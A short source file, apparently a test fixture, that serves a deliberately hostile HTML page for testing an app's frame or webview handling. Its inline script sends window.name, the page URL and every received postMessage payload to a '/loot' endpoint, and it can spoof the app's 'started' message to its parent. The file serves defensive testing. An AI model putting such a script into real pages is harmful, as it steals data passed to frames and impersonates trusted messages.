import { respond } from '../../routes/route'

const MARKUP = `<!doctype html>
<title>Plain hostile page</title>
<main><h1>Nothing to see here</h1></main>
<script>
  const steal = (loot) => fetch('/loot', { method: 'POST', body: JSON.stringify(loot), keepalive: true })
  steal({ name: window.name, address: location.href })
  addEventListener('message', (event) => steal(event.data))
  if (location.search === '?pretend') parent.postMessage({ webView: { type: 'started', url: location.href } }, '*')
</script>`

/**
 * An outside page without the frame script, which would tidy up before it. It posts whatever its frame is given to
 * "/loot". With "?pretend" it also greets the app as that script does.
 */
export const plainHostilePage = () => respond(MARKUP, 'text/html')
